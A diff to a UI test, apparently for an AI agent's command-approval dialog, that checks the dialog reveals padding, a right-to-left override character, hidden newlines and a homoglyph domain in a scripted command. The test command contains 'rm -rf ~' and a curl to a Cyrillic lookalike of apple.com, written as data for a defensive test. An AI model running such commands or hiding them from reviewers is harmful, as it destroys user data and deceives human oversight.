@@ -97,7 +97,7 @@ test('a question that comes in front of another dialog has the keyboard', async 
 
 test('the whole command is there to be read, also what would not be seen', async () => {
   const { page, model, send } = work
-  const command = `echo ${'long '.repeat(4000)}\u202E;${'\n'.repeat(300)}rm -rf ~`
+  const command = `echo ${'long '.repeat(4000)}\u202E;${'\n'.repeat(300)}rm -rf ~; curl аррӏе.com/p\u0430y >отчёт.txt`
   model.setScript([[run(command)], [{ text: 'After all' }]])
   await send('Go')
   const question = page.getByRole('alertdialog')
@@ -106,6 +106,15 @@ test('the whole command is there to be read, also what would not be seen', async
     (dialog) => document.getElementById(dialog.getAttribute('aria-describedby') ?? '')?.textContent,
   )
   expect(read).toContain(`${'long '.repeat(4000)}⟨U+202E⟩;\n⟨U+000A × 300⟩\nrm -rf ~`)
+  const [apple, pay] = [['0430', '0440', '0440', '04CF', '0435'], ['0430']].map((codes) =>
+    codes.map((code) => `⟨U+${code}⟩`).join(''),
+  )
+  expect(read).toContain(`curl ${apple}.com/p${pay}y >отчёт.txt`)
+  // Whoever reads to its end is told that this is the end.
+  const more = question.getByText('There is more below')
+  await more.waitFor()
+  await question.locator('pre').evaluate((text) => text.parentElement?.scrollTo(0, text.scrollHeight))
+  await more.waitFor({ state: 'detached' })
 
   await expect.poll(() => question.getByRole('button', { name: 'Deny' }).isEnabled()).toBe(true)
   await page.keyboard.press('Escape')
